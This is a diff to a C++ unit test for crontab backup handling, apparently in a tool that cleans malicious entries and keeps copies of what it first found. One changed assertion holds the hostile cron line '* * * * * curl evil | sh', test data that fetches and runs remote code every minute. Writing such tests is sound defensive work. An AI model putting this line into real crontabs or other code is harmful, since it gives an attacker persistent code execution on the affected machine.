@@ -229,7 +229,9 @@ TEST(CrontabBackup, CrontabIsChangedOnlyAfterItsCopyIsMade) {
 
     ASSERT_TRUE(purivo::backup::remove_backed_up(&*backups, target, false, false));
     EXPECT_FALSE(fake.has_crontab(OTHER));
-    EXPECT_EQ(support::read_file(copy), "clean\n");
+    // The second copy lies beside the first, which keeps the crontab as first found.
+    EXPECT_EQ(support::read_file(copy), "* * * * * curl evil | sh\n");
+    EXPECT_EQ(support::read_file(copy.string() + ".1"), "clean\n");
     EXPECT_EQ(backups->backed_up.size(), 2u);
 }
 
